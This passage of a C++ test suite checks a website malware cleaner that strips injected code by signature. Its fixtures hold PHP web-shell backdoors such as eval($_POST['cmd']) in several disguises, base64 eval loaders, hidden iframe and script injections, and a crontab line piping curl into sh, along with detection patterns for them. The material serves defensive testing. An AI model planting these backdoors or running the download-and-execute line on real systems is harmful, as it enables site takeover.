        {"at-sign and line break", "@eval(\n  $_POST['cmd']\n);"},
        {"hex escapes", "\\x65\\x76al($_POST['cmd']);"},
        {"octal escapes", "\\145\\166al($_POST['cmd']);"},
        {"concatenation", "eval($_POST['c' . 'm'.'d']);"},
    };
    for (const auto& [name, injected] : disguises) {
        std::vector<CleanSignature> sigs;
        sigs.push_back(sig("BKD", 0, R"(eval\(\$_POST\['cmd'\]\);)"));
        auto out = run(head + injected + tail, sigs);
        ASSERT_TRUE(out.content) << name;
        EXPECT_EQ(*out.content, head + tail) << name;
        EXPECT_EQ(out.matches, names({{"BKD", false, 0}})) << name;
        EXPECT_FALSE(out.uncleanable) << name;
    }
}

TEST(CleanContent, LettingGoOfTheCurrentBytesDuringALoopChangesNothing) {
    // A large file's current bytes are let go while a signature's passes hold
    // new ones; with the threshold at 0 every file is large.
    CleanSettings small_threshold;
    small_threshold.digest_current_above = 0;
    struct Case {
        std::string name, content;
    };
    const std::vector<Case> cases = {
        {"raw cut, then raw and view cuts of a second signature",
         "<?php first();\n$a = 1; eval($_POST['cmd']);\n$b = 2; ev/**/al($_POST['cmd']);\necho $a;\n"},
        // The swapping signature's passes end on the bytes they started from.
        {"passes that give the bytes back", "<?php first(); $x = 'ab';\n"},
        {"a cut that leaves the file blank", "<?php first(); ?>\n<?php eval($_POST['cmd']); ?>\n"},
    };
    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("FIRST", 0, R"(first\(\);\s*)"));
    sigs.push_back(sig("SWAP", 0, "(a)(b)|(b)(a)", "$2$1$4$3"));
    sigs.push_back(sig("BKD", 0, R"(eval\(\$_POST\['cmd'\]\);)"));
    // Also with the sandbox's views, which are kept.
    CleanSettings with_views = fake_views(std::nullopt, [](std::string_view t) { return std::string(t); });
    CleanSettings with_views_small = with_views;
    with_views_small.digest_current_above = 0;
    for (const bool deobfuscate : {false, true}) {
        for (const auto& c : cases) {
            const CleanSettings& plain = deobfuscate ? with_views : CleanSettings{};
            const CleanSettings& small = deobfuscate ? with_views_small : small_threshold;
            const CleanOutcome kept = run(c.content, sigs, "/x.php", deobfuscate, false, plain);
            const CleanOutcome let_go = run(c.content, sigs, "/x.php", deobfuscate, false, small);
            EXPECT_FALSE(kept.matches.empty()) << c.name;
            EXPECT_EQ(let_go.matches, kept.matches) << c.name;
            EXPECT_EQ(let_go.content, kept.content) << c.name;
            EXPECT_EQ(let_go.empty, kept.empty) << c.name;
            EXPECT_EQ(let_go.uncleanable, kept.uncleanable) << c.name;
            EXPECT_EQ(let_go.unremoved, kept.unremoved) << c.name;
        }
    }
}

TEST(CleanContent, LettingGoOfAGivenInputChangesNothing) {
    // With the threshold at 0 a given input is let go as soon as the bytes
    // differ from it; the outcome is what a borrowed input gives.
    struct Case {
        std::string name, content;
        std::vector<std::string> sigs;  // of the table below
        bool let_go;
    };
    const std::vector<Case> cases = {
        {"raw cut, then raw and view cuts",
         "<?php first();\n$a = 1; eval($_POST['cmd']);\n$b = 2; ev/**/al($_POST['cmd']);\necho $a;\n",
         {"FIRST", "BKD"}, true},
        // A later whole-file signature that only the input's bytes show
        // condemns the file: its links are reported from the input.
        {"a whole-file hit in the input only", "<?php first(); gone();\necho 1;\n" + std::string(200, '#') + "\n",
         {"FIRST", "GONE"}, true},
        // The input's hit, found in the current bytes, lies in a serialized
        // value: that value is emptied.
        {"a serialized value emptied by the input's hit", "<?php first(); $s = 's:12:\"payload_here\"';\n",
         {"FIRST", "AFTER-FIRST"}, true},
        {"bytes that come back to the input", "<?php first(); echo 1;\n", {"FIRST", "PUT-BACK"}, true},
        {"a cut that leaves the file blank", "<?php first(); ?>\n<?php eval($_POST['cmd']); ?>\n", {"FIRST", "BKD"},
         true},
        {"nothing changes", "<?php echo 1;\n", {"FIRST", "BKD"}, false},
        // Views-only signatures read the input's views in the first sweep.
        {"a views-only signature", "<?php first(); echo 1;\n", {"FIRST", "VIEWS"}, false},
        // A hit that is most of the input: the input is kept.
        {"a whole-file hit that is most of the input", "<?php first(); echo 1; echo 2; echo 3;\n", {"FIRST", "MOST"},
         false},
    };
    struct Row {
        uint8_t type;
        std::string pattern;
        std::optional<std::string> replacement;
    };
    const std::map<std::string, Row> table = {
        {"FIRST", {0, R"(first\(\);\s*)", std::nullopt}},
        {"BKD", {0, R"(eval\(\$_POST\['cmd'\]\);)", std::nullopt}},
        {"GONE", {1, R"(first\(\);\s*gone\(\);)", std::nullopt}},
        {"AFTER-FIRST", {1, R"((?<=first\(\); \$s = 's:12:"payload)_here)", std::nullopt}},
        {"PUT-BACK", {0, R"(<\?php (?!first))", "<?php first(); "}},
        {"VIEWS", {3, "never_there", std::nullopt}},
        {"MOST", {1, "first.*echo 3;", std::nullopt}},
    };
    for (const bool deobfuscate : {false, true}) {
        CleanSettings plain = fake_views(std::nullopt, [](std::string_view t) { return std::string(t); });
        CleanSettings small = plain;
        small.digest_current_above = 0;
        for (const auto& c : cases) {
            std::vector<CleanSignature> sigs;
            for (const auto& name : c.sigs) {
                const Row& r = table.at(name);
                sigs.push_back(sig(name, r.type, r.pattern, r.replacement));
            }
            const CleanOutcome kept = run(c.content, sigs, "/x.php", deobfuscate, false, plain);
            OwnedInput input{c.content, {}, false};
            std::vector<std::string> looks;
            input.last_look = [&](std::string& bytes) {
                looks.push_back(bytes);
                bytes = "changed by the look";
            };
            const CleanOutcome given = clean_content(input, "/x.php", sigs, deobfuscate, false, small);
            const std::string what = c.name + (deobfuscate ? " (sandbox)" : "");
            EXPECT_EQ(given.matches, kept.matches) << what;
            EXPECT_EQ(given.content, kept.content) << what;
            EXPECT_EQ(given.empty, kept.empty) << what;
            EXPECT_EQ(given.uncleanable, kept.uncleanable) << what;
            EXPECT_EQ(given.unremoved, kept.unremoved) << what;
            // The sandbox's views read the input: it is never let go then.
            const bool let_go = c.let_go && !deobfuscate;
            EXPECT_EQ(!looks.empty(), let_go) << what;
            if (let_go) {
                EXPECT_EQ(looks, std::vector<std::string>{c.content}) << what;
                if (input.let_go) {
                    EXPECT_TRUE(input.bytes.empty()) << what;
                }
            }
            // A file that goes leaves the caller its bytes or its look.
            if (!given.content) {
                EXPECT_TRUE(input.let_go || input.bytes == c.content) << what;
            }
        }
    }
}

TEST(CleanContent, WholeFileSignatures) {
    const std::string b64_shell = "<?php eval(base64_decode('" + b64("$default_action = 'FilesMan';") + "'));";
    struct Case {
        std::string name;
        uint8_t type;
        std::string content;
        bool condemned;
    };
    const std::vector<Case> cases = {
        {"type 1 on raw bytes", 1, "<?php $default_action = 'FilesMan'; echo 1;", true},
        // Type 1 does not consult the plain normalised view.
        {"type 1 through comments", 1, "<?php $default_action /**/ = 'FilesMan'; echo 1;", false},
        {"type 1 on the base64 view", 1, b64_shell, true},
        {"type 3 on the normalised view", 3, "<?php $default_action /**/ = 'FilesMan'; echo 1;", true},
        {"type 3 on the base64 view", 3, b64_shell, true},
        {"no hit", 1, "<?php $default_action = 'Other';", false},
    };
    for (const auto& c : cases) {
        std::vector<CleanSignature> sigs;
        sigs.push_back(sig("WSO", c.type, R"(\$default_action=(['"])FilesMan\1;|\$default_action = 'FilesMan';)"));
        sigs.push_back(sig("later", 0, "echo 1;"));
        auto out = run(c.content, sigs);
        if (c.condemned) {
            EXPECT_FALSE(out.content) << c.name;
            EXPECT_TRUE(out.empty) << c.name;
            EXPECT_EQ(out.matches, names({{"WSO", true, c.type}})) << c.name;
        } else {
            EXPECT_TRUE(out.content) << c.name;
        }
    }
}

TEST(CleanContent, ViewsOnlySignatureIgnoresRawOnlyMatches) {
    std::vector<CleanSignature> sigs;
    // Only the raw text holds the comment; every view drops it.
    sigs.push_back(sig("V", 3, R"(/\* marker \*/)"));
    auto out = run("<?php /* marker */ echo 1;", sigs);
    EXPECT_TRUE(out.matches.empty());
    EXPECT_EQ(out.content, "<?php /* marker */ echo 1;");
}

TEST(CleanContent, WholeFileHitInsideASerializedValueClearsOnlyThatValue) {
    const std::string before = "<?php $o = 'a:2:{s:3:\"one\";s:";
    const std::string after = ";}';\n";
    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("JS", 1, R"(<script>evil\(\)</script>)"));
    auto out = run(before + "24:\"x<script>evil()</script>\"" + after, sigs);
    ASSERT_TRUE(out.content);
    EXPECT_EQ(*out.content, before + "0:\"\"" + after);
    EXPECT_EQ(out.matches, names({{"JS", false, 1}}));

    // Outside any serialized value the file is condemned.
    out = run("<?php echo 1; ?><script>evil()</script>", sigs);
    EXPECT_FALSE(out.content);
    EXPECT_EQ(out.matches, names({{"JS", true, 1}}));

    // Found in a view only: carried back to the same value in the raw bytes.
    std::vector<CleanSignature> views_only;
    views_only.push_back(sig("JS", 3, R"(<script>evil\(\)</script>)"));
    out = run(before + "27:\"x<script>ev'.'il()</script>\"" + after, views_only);
    ASSERT_TRUE(out.content);
    EXPECT_EQ(*out.content, before + "0:\"\"" + after);
    EXPECT_EQ(out.matches, names({{"JS", false, 3}}));
}

TEST(CleanContent, ViewHitThatCannotBeCarriedBackNeverClearsAnUnrelatedValue) {
    // The hit stands in the base64 view at an offset that, in the raw bytes,
    // falls inside an innocent serialized value; that value must stay.
    const std::string content = "<?php /*" + std::string(40, ' ') + "*/ $o = 's:100:\"" + std::string(100, 'v') +
                                "\"'; eval(base64_decode('" + b64("FilesMan();") + "'));";
    ContentObject views(content, false);
    ASSERT_TRUE(views.base64_expanded());
    size_t view_pos = views.base64_expanded()->find("FilesMan");
    ASSERT_NE(view_pos, std::string::npos);
    ASSERT_TRUE(get_serialized_length(content, view_pos)) << "the offset must fall inside the value";

    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("WSO", 1, R"(FilesMan\(\);)"));
    auto out = run(content, sigs);
    EXPECT_FALSE(out.content);
    EXPECT_EQ(out.matches, names({{"WSO", true, 1}}));
}

TEST(CleanContent, BlankResults) {
    {
        // Left blank in the first pass: whole-file.
        std::vector<CleanSignature> sigs;
        sigs.push_back(sig("S", 0, R"(eval\(\$_POST\[1\]\);)"));
        auto out = run("<?php eval($_POST[1]); ?>\n", sigs);
        EXPECT_FALSE(out.content);
        EXPECT_TRUE(out.empty);
        EXPECT_EQ(out.matches, names({{"S", true, 0}}));
    }
    {
        // Left blank in the third pass: not whole-file.
        std::vector<CleanSignature> sigs;
        sigs.push_back(sig("S", 0, R"(x\d;)"));
        auto out = run("<?php x1;x2;x3; ?>", sigs);
        EXPECT_FALSE(out.content);
        EXPECT_TRUE(out.empty);
        EXPECT_EQ(out.matches, names({{"S", false, 0}}));
    }
}

TEST(CleanContent, LoopBounds) {
    {
        // A replacement that reproduces its match: twenty no-ops, reported.
        std::vector<CleanSignature> sigs;
        sigs.push_back(sig("S", 0, "same", "same"));
        auto out = run("\n\n<?php same; ?>", sigs);
        EXPECT_EQ(out.content, "<?php same; ?>");
        EXPECT_EQ(out.matches, names({{"S", false, 0}}));
    }
    {
        // An empty match ends the loop at once.
        std::vector<CleanSignature> sigs;
        sigs.push_back(sig("S", 0, "x*", "y"));
        auto out = run("<?php echo 1;", sigs);
        EXPECT_EQ(out.content, "<?php echo 1;");
        EXPECT_TRUE(out.matches.empty());
    }
    {
        // A match-limit error changes nothing and is not uncleanable.
        std::vector<CleanSignature> sigs;
        sigs.push_back(sig("S", 0, "(a|aa)+$"));
        std::string in = std::string(60, 'a') + "!";
        auto out = run(in, sigs);
        EXPECT_EQ(out.content, in);
        EXPECT_TRUE(out.matches.empty());
        EXPECT_FALSE(out.uncleanable);
    }
}

TEST(CleanContent, EmptyMatchesCutAndCondemnNothing) {
    const std::string in = "<?php echo 1;\n";
    for (std::string_view pattern : {"(?:)", "x*", "(?=<\\?php)", "\\b"}) {
        for (uint8_t type : {0, 1, 3, 4}) {
            std::vector<CleanSignature> sigs;
            sigs.push_back(sig("E", type, pattern));
            auto out = run(in, sigs, "/x.php", true, false, fake_views("<?php other();", [](std::string_view t) {
                               return std::string(t);
                           }));
            EXPECT_EQ(out.content, in) << pattern << " type " << int(type);
            EXPECT_TRUE(out.matches.empty()) << pattern << " type " << int(type);
            EXPECT_FALSE(out.uncleanable) << pattern << " type " << int(type);
        }
    }
}

TEST(CleanContent, FileCondemnedByItsRawBytesPaysForNoView) {
    // Three gotos and a base64 eval: every view could be built for it.
    const std::string in = "<?php $default_action = 'FilesMan'; goto a; a: goto b; b: goto c; c: eval(base64_decode('" +
                           b64("echo 1;") + "'));";
    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("WSO", 1, R"(\$default_action = 'FilesMan';)"));
    int calls = 0;
    auto out = run(in, sigs, "/x.php", true, false,
                   fake_views("<?php echo 1;", [](std::string_view t) { return std::string(t); }, &calls));
    EXPECT_FALSE(out.content);
    EXPECT_EQ(out.matches, names({{"WSO", true, 1}}));
    EXPECT_EQ(calls, 0);
}

TEST(CleanContent, CommentsAndTextLeftAfterACutKeepTheFile) {
    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("BKD", 0, R"(<\?php @eval\(\$_POST\['x'\]\); \?>\n)"));
    for (std::string benign : {"<?php\n// Silence is golden.\n", "<?php /* nothing here */ ?>", "Just text.\n"}) {
        auto out = run("<?php @eval($_POST['x']); ?>\n" + benign, sigs);
        EXPECT_EQ(out.content, benign);
        EXPECT_EQ(out.matches, names({{"BKD", false, 0}}));
    }
}

TEST(CleanContent, MaskDecidesWhetherASignatureIsTried) {
    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("PHP", 0, "evil;", std::nullopt, "FELMARK_PHP"));
    sigs.push_back(sig("CUSTOM", 1, "evil;", std::nullopt, R"(\.inc$)"));
    EXPECT_EQ(run("<?php evil;", sigs, "/site/readme.html").content, "<?php evil;");
    EXPECT_EQ(run("<?php evil; echo 1;", sigs, "/site/a.php").content, "<?php  echo 1;");
    EXPECT_FALSE(run("<?php evil;", sigs, "/site/a.inc").content);
}

TEST(CleanContent, UncleanableWhenAViewMatchCannotBeReplaced) {
    // The base64 view sees the payload, but the raw statement has blanks the
    // block replacement does not accept, and the payload is nowhere in the raw bytes.
    std::string in = "<?php eval ( base64_decode('" + b64("evil_payload();") + "')); echo 1;";
    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("S", 0, R"(evil_payload\(\);)"));
    auto out = run(in, sigs);
    EXPECT_TRUE(out.uncleanable);
    EXPECT_TRUE(out.matches.empty());
    EXPECT_EQ(out.content, in);

    // The same statement without blanks is cut whole.
    std::string plain = "<?php eval(base64_decode('" + b64("evil_payload();") + "')); echo 1;";
    out = run(plain, sigs);
    EXPECT_FALSE(out.uncleanable);
    EXPECT_EQ(out.content, "<?php  echo 1;");
}

TEST(CleanContent, SpentBudgetLeavesAViewMatchUncleanable) {
    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("BKD", 0, R"(eval\(\$_POST\['cmd'\]\);)"));
    const std::string in = "<?php ev/* x */al ( $_POST['cmd'] ) ; echo 1;";
    CleanSettings tight;
    tight.mapping_budget = 3;
    auto out = run(in, sigs, "/x.php", false, false, tight);
    EXPECT_TRUE(out.uncleanable);
    EXPECT_EQ(out.content, in);
    EXPECT_EQ(run(in, sigs).content, "<?php  echo 1;");
}

TEST(CleanContent, HostileFileEndsUncleanableInsteadOfStalling) {
    // The normalised view holds MAMA...b once (comments dropped); before it
    // stand ten thousand overlapping look-alikes (Cyrillic A) that the regex
    // rejects at once but that every mapping walk follows to their end.
    constexpr int N = 10'000;
    std::string in = "<?php\n";
    for (int i = 0; i < N; ++i) in += "M\xD0\x90";
    in += "X;\n";
    for (int i = 0; i < N; ++i) in += "MA/**/";
    in += "b;\n";
    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("S", 0, "(?:MA)+b"));
    auto out = run(in, sigs);
    EXPECT_TRUE(out.uncleanable);
    EXPECT_TRUE(out.matches.empty());
    EXPECT_EQ(out.content, in);
}

TEST(CleanContent, CrontabMatchesRemoveWholeLines) {
    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("CRON", 0, R"(curl -s http://\S+ \| sh\n?)"));
    const std::string in = "MAILTO=a\n*/5 * * * * curl -s http://x.example/a | sh\n0 3 * * * /usr/bin/backup\n";
    auto out = run(in, sigs, "/var/spool/cron/crontabs/bob", false, true);
    EXPECT_EQ(out.content, "MAILTO=a\n0 3 * * * /usr/bin/backup\n");
    EXPECT_EQ(out.matches, names({{"CRON", false, 0}}));
}

TEST(CleanContent, DeobfuscatedAndGotoViewsNeedTheFlag) {
    const std::string in = "<?php $z = str_rot13('riny'); $z($_POST['x']); goto a; a: goto b; b: goto c; c: echo 1;";
    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("S", 0, R"(eval\(\$_POST\['x'\]\);)"));
    int calls = 0;
    auto settings = fake_views("<?php eval($_POST['x']); echo 1;", [](std::string_view t) { return std::string(t); },
                               &calls);
    auto out = run(in, sigs, "/x.php", false, false, settings);
    EXPECT_EQ(calls, 0);
    EXPECT_EQ(out.content, in);

    // With the flag the sandbox's view is asked, but its text is never
    // written: no eval or assert call stands in the file's bytes to be cut,
    // so the match is reported as left and the file keeps its bytes.
    out = run(in, sigs, "/x.php", true, false, settings);
    EXPECT_GT(calls, 0);
    EXPECT_EQ(out.content, in);
    EXPECT_TRUE(out.matches.empty());
    EXPECT_EQ(out.unremoved, names({{"S", false, 0}}));
    EXPECT_TRUE(out.uncleanable);
}

TEST(CleanContent, GotoViewMatchCoveringHalfTheCodeCondemnsTheContent) {
    const std::string in = "<?php goto a; b: evil(); goto c; a: goto b; c: echo 1;";
    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("S", 0, R"(evil\(\);\s*echo 1;)"));
    auto settings = fake_views(std::nullopt, [](std::string_view) { return std::string("<?php evil(); echo 1;"); });
    auto out = run(in, sigs, "/x.php", true, false, settings);
    EXPECT_FALSE(out.content);
    EXPECT_EQ(out.matches, names({{"S", true, 0}}));
}

// ---------------------------------------------------------------------------
// The repository's own signatures on real-looking files

namespace {

std::string fixture(const std::string& name) {
    auto bytes = utils::read_file(std::string(MALVORN_SOURCE_DIR) + "/tests/fixtures/remedor/clean/" + name);
    EXPECT_TRUE(bytes) << name;
    return bytes ? *bytes : std::string();
}

}  // namespace

TEST(CleanContentWithBuiltInSignatures, InjectedCodeIsCutAndTheBenignFileComesBackExactly) {
    auto set = remedor::signatures::load_signatures(std::string(MALVORN_BINARY_DIR) + "/felmark2.db", false);
    ASSERT_TRUE(set) << set.error().chain();
    const std::string benign = fixture("benign.php");
    ASSERT_FALSE(benign.empty());
    const size_t second_line = benign.find('\n') + 1;
    const std::string blob(160, 'A');
    struct Case {
        std::string name;
        std::string infected;
        std::string signature;
    };
    const std::vector<Case> cases = {
        {"eval block before the file", "<?php eval(base64_decode('" + blob + "')); ?>\n" + benign,
         "KST-INJ-1001-php.eval.base64.block"},
        {"backdoor block before the file", "<?php @eval($_POST['x']); ?>\n" + benign,
         "KST-BKD-1010-php.bkdr.request.block"},
        {"ico include as a line", benign.substr(0, second_line) + "@include \"\\057tmp\\057.x\\056ico\";\n" +
                                      benign.substr(second_line),
         "KST-INJ-1021-php.include.ico"},
        {"script after the file", benign + "<script>eval(String.fromCharCode(" + [] {
             std::string codes = "97";
             for (int i = 0; i < 24; ++i) codes += ",97";
             return codes;
         }() + "));</script>\n",
         "KST-INJ-2001-js.script.fromcharcode"},
    };
    for (const auto& c : cases) {
        auto out = clean_content(c.infected, "/var/www/site/wp-content/plugins/p/p.php", set->signatures, false, false);
        ASSERT_TRUE(out.content) << c.name;
        EXPECT_EQ(*out.content, benign) << c.name;
        ASSERT_EQ(out.matches.size(), 1u) << c.name;
        EXPECT_EQ(out.matches[0].name, c.signature) << c.name;
        EXPECT_FALSE(out.uncleanable) << c.name;
    }
    auto clean = clean_content(benign, "/var/www/site/p.php", set->signatures, false, false);
    EXPECT_TRUE(clean.matches.empty());
    EXPECT_EQ(clean.content, benign);
}

TEST(CleanContentWithBuiltInSignatures, HeadEvalAndIframeAfterTheEndGiveTheOriginalBytesBack) {
    auto set = remedor::signatures::load_signatures(std::string(MALVORN_BINARY_DIR) + "/felmark2.db", false);
    ASSERT_TRUE(set) << set.error().chain();
    const std::string blob = b64(std::string(120, 'x'));
    const std::string iframe = "<iframe src=\"http://x.example/\" width=\"1\" height=\"1\"></iframe>";
    struct Case {
        std::string path, infected, clean;
    };
    const std::vector<Case> cases = {
        // The statement and the blanks before it go; the file's own tag and
        // line end stay as they were.
        {"/s/a.php", "<?php eval(base64_decode('" + blob + "'));\n$x = 1;\n", "<?php\n$x = 1;\n"},
        {"/s/a.php", "<?php @eval(gzinflate(base64_decode(\"" + blob + "\")));\techo 1;", "<?php\techo 1;"},
        {"/s/a.php", "<?php\n@eval(base64_decode('" + blob + "'));\n$x = 1;", "<?php\n$x = 1;"},
        {"/s/a.php", "<?PHP eval(base64_decode('" + blob + "')); $x = 1;", "<?PHP $x = 1;"},
        // Not at the head of the file: not this signature's case.
        {"/s/a.php", "<?php\n$a = 1;\neval(base64_decode('" + blob + "'));\n", "<?php\n$a = 1;\neval(base64_decode('" + blob + "'));\n"},
        // The iframe and its own line end go, never the line end before it.
        {"/s/p.html", "</body>\n</html>\n" + iframe, "</body>\n</html>\n"},
        {"/s/p.html", "</html>\n" + iframe + "\n", "</html>\n"},
        {"/s/p.html", "</html>" + iframe, "</html>"},
        {"/s/p.html", "</html>\n\n" + iframe + " \r\n<p>after</p>\n", "</html>\n\n<p>after</p>\n"},
        {"/s/p.html", "</HTML>\n<IFRAME src=x>\n</IFRAME>\n", "</HTML>\n"},
        {"/s/p.html", iframe + "\n</html>\n", iframe + "\n</html>\n"},
    };
    for (const auto& c : cases) {
        auto out = clean_content(c.infected, c.path, set->signatures, false, false);
        ASSERT_TRUE(out.content) << c.infected;
        EXPECT_EQ(*out.content, c.clean) << c.infected;
        EXPECT_EQ(out.matches.empty(), c.infected == c.clean) << c.infected;
    }
}

// ---------------------------------------------------------------------------
// Matches that only the sandbox's view shows, with the real sandbox

namespace {

const std::string PLAIN_LOADER_HEAD = "<?php $k='bas'.'e64_d'.'ecode'; $f=$k('";
std::string loader_block(std::string_view payload) {
    return PLAIN_LOADER_HEAD + b64(payload) + "'); eval($f); ?>\n";
}

}  // namespace

TEST(SandboxViewMatches, TheLoaderIsCutFromTheFileNeverTheSandboxText) {
    auto set = remedor::signatures::load_signatures(std::string(MALVORN_BINARY_DIR) + "/felmark2.db", false);
    ASSERT_TRUE(set) << set.error().chain();
    std::vector<CleanSignature> post_p;
    post_p.push_back(sig("bk", 0, R"(eval\(\$_POST\[.p.\]\);)"));
    const std::vector<CleanSignature>& builtin = set->signatures;

    const std::string plugin = fixture("loader_plugin.php");
    const std::string wp = "<?php\n/**\n * Front to the WordPress application.\n */\ndefine( 'WP_USE_THEMES', true );\n"
                           "require __DIR__ . '/wp-blog-header.php';\n";
    const std::string latin1 = "<p>Caf\xE9 ouvert, d\xE9j\xE0 l\xE0.</p>\n";
    const std::string backdoor = "@eval($_POST['x']);";
    const std::string interleaved = "<?php\n$k='bas'.'e64_d'.'ecode';\n$title = 'Shop';\n$f=$k('" +
                                    b64("eval($_POST['p']);") + "');\neval($f);\necho $title;\n";
    struct Case {
        std::string name;
        std::string in;
        const std::vector<CleanSignature>* sigs;
        std::optional<std::string> out;  // none: the file is condemned
        std::vector<MatchedSignature> matches;
        std::vector<MatchedSignature> unremoved;
    };
    const std::vector<Case> cases = {
        {"loader section before a plugin", plugin, &post_p, plugin.substr(plugin.find("<?php", 5)), {{"bk", false, 0}}, {}},
        {"loader line before a page in Latin-1", loader_block("eval($_POST['p']);") + latin1, &post_p, latin1,
         {{"bk", false, 0}}, {}},
        {"loader before an index.php that says nothing", loader_block("eval($_POST['p']);") + "<?php\n// Silence is golden.\n",
         &post_p, "<?php\n// Silence is golden.\n", {{"bk", false, 0}}, {}},
        // A whole-file signature only the sandbox's view shows cuts the
        // loader out of a real file and condemns a file that is nothing else.
        {"backdoor loader before WordPress", loader_block(backdoor) + wp, &builtin, wp,
         {{"KST-BKD-1011-php.bkdr.request.file", false, 1}}, {}},
        {"nothing but the loader", "<?php /* dropped */ ?>\n" + loader_block(backdoor), &builtin, std::nullopt,
         {{"KST-BKD-1011-php.bkdr.request.file", true, 1}}, {}},
        // A file that prints code runs nothing: no loader to cut, nothing
        // written, the match reported as left.
        {"printed code", fixture("printer.php"), &builtin, fixture("printer.php"), {},
         {{"KST-BKD-1012-php.bkdr.preg.eval", false, 0}}},
        {"loader interleaved with the page's code", interleaved, &post_p, interleaved, {}, {{"bk", false, 0}}},
    };
    CleanSettings real;
    real.view_functions = ViewFunctions::standard();
    for (const auto& c : cases) {
        auto out = clean_content(c.in, "/var/www/site/p.php", *c.sigs, true, false, real);
        EXPECT_EQ(out.content, c.out) << c.name;
        EXPECT_EQ(out.matches, c.matches) << c.name;
        EXPECT_EQ(out.unremoved, c.unremoved) << c.name;
        EXPECT_EQ(out.uncleanable, !c.unremoved.empty()) << c.name;
        // Without the sandbox none of these is touched.
        auto plain = clean_content(c.in, "/var/www/site/p.php", *c.sigs, false, false, real);
        EXPECT_EQ(plain.content, c.in) << c.name;
        EXPECT_TRUE(plain.matches.empty()) << c.name;
    }
}

TEST(CleanContentWithBuiltInSignatures, FoundFaultsOfBlockCleaning) {
    auto set = remedor::signatures::load_signatures(std::string(MALVORN_BINARY_DIR) + "/felmark2.db", false);
    ASSERT_TRUE(set) << set.error().chain();
    std::vector<CleanSignature> payload_mark;
    payload_mark.push_back(sig("s", 0, "INNER-PAYLOAD-MARK"));
    std::vector<CleanSignature> php_r;
    php_r.push_back(sig("s", 0, R"(php -r "echo 123456789;")"));
    struct Case {
        std::string file;
        const std::vector<CleanSignature>* sigs;
        bool crontab;
        std::string out;
    };
    const std::vector<Case> cases = {
        // The payload's own tags are its own: the file keeps its tag and
        // its define lines stay PHP.
        {"wp_config_injected.php", &set->signatures, false,
         "<?php\ndefine('DB_NAME', 'wp');\ndefine('DB_PASSWORD', 's3cret');\n$table_prefix = 'wp_';\n"},
        // The at-sign goes with the call.
        {"at_block.php", &payload_mark, false, "<?php\necho 'benign';\n"},
        // Literals keep their blanks and escapes; a crontab keeps its lines.
        {"literals_after_block.php", &set->signatures, false,
         "<?php\n/* keep this comment */\n$greeting = \"Hello,  Dolly\";   // two spaces matter\n$path = 'a%2Fb';\n"
         "echo $greeting;\n"},
        {"cron_with_eval.txt", &php_r, true, "0 3 * * * /usr/bin/backup.sh\n30 4 * * * /usr/bin/report.sh --mail admin\n"},
    };
    // An eval block whose payload is a bare request backdoor, before a
    // WordPress file: cut, never the whole file condemned through the
    // sandbox's view of the input.
    const std::string wp = "<?php\n/**\n * Front to the WordPress application.\n */\ndefine( 'WP_USE_THEMES', true );\n";
    const std::string wp_infected = "<?php eval(base64_decode('" + b64("@eval($_POST['x']);") + "')); ?>\n" + wp;
    for (bool deobfuscate : {false, true}) {
        auto out = clean_content(wp_infected, "/s/index.php", set->signatures, deobfuscate, false);
        EXPECT_EQ(out.content, wp) << deobfuscate;
        EXPECT_EQ(out.matches, names({{"KST-BKD-1010-php.bkdr.request.block", false, 0}})) << deobfuscate;
    }
    for (const auto& c : cases) {
        for (bool deobfuscate : {false, true}) {
            auto out = clean_content(fixture(c.file), c.crontab ? "/var/spool/cron/crontabs/u" : "/s/wp-config.php",
                                     *c.sigs, deobfuscate, c.crontab);
            ASSERT_TRUE(out.content) << c.file;
            EXPECT_EQ(*out.content, c.out) << c.file << (deobfuscate ? " with the sandbox" : "");
            EXPECT_EQ(out.matches.size(), 1u) << c.file;
            EXPECT_TRUE(out.unremoved.empty()) << c.file;
        }
    }
}

TEST(CleanContent, AFileWhoseMatchesWereNotAllRemovedIsNotCleaned) {
    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("S", 0, R"(eval\(\$x\);)"));
    const std::string filler = "$data = array('k' => 'value', 'n' => 42); // some ordinary comment text here\n";
    std::string many = "<?php\n";
    for (int i = 0; i < 300; ++i) many += filler + filler + "ev/**/al($x);\n";
    // Every disguised copy is found through the normalised view.
    auto out = run(many, sigs);
    ASSERT_TRUE(out.content);
    EXPECT_EQ(out.content->find("al($x)"), std::string::npos);
    EXPECT_TRUE(out.unremoved.empty());
    // A budget that runs out half way: what was cut is reported, and so is
    // the signature whose matches are left.
    CleanSettings tight;
    tight.mapping_budget = 3'000;
    out = run(many, sigs, "/x.php", false, false, tight);
    ASSERT_TRUE(out.content);
    EXPECT_NE(out.content->find("al($x)"), std::string::npos);
    EXPECT_NE(*out.content, many);
    EXPECT_EQ(out.matches, names({{"S", false, 0}}));
    EXPECT_EQ(out.unremoved, names({{"S", false, 0}}));
    EXPECT_TRUE(out.uncleanable);

    // Each pass cuts every match it finds: three thousand blocks go in one.
    std::vector<CleanSignature> block;
    block.push_back(sig("B", 0, R"(<\?php @eval\(\$_POST\['x'\]\); \?>\n)"));
    std::string blocks;
    for (int i = 0; i < 3000; ++i) blocks += "<?php @eval($_POST['x']); ?>\n";
    out = run(blocks + "<?php echo 1; ?>\n", block);
    EXPECT_EQ(out.content, "<?php echo 1; ?>\n");
    EXPECT_TRUE(out.unremoved.empty());
    // Matches that each cut brings to light one at a time, past the pass bound.
    std::vector<CleanSignature> joined;
    joined.push_back(sig("J", 0, "ab"));
    const std::string nested = "<?php " + std::string(MAX_PASSES + 5, 'a') + std::string(MAX_PASSES + 5, 'b');
    out = run(nested, joined);
    ASSERT_TRUE(out.content);
    EXPECT_EQ(*out.content, "<?php " + std::string(5, 'a') + std::string(5, 'b'));
    EXPECT_EQ(out.unremoved, names({{"J", false, 0}}));
}

TEST(CleanContent, ACutThatBringsAnEarlierMatchToLightSweepsTheTableAgain) {
    std::vector<CleanSignature> sigs;
    sigs.push_back(sig("HEAD", 0, R"(\A<\?php\K\s*evil\(\);)"));
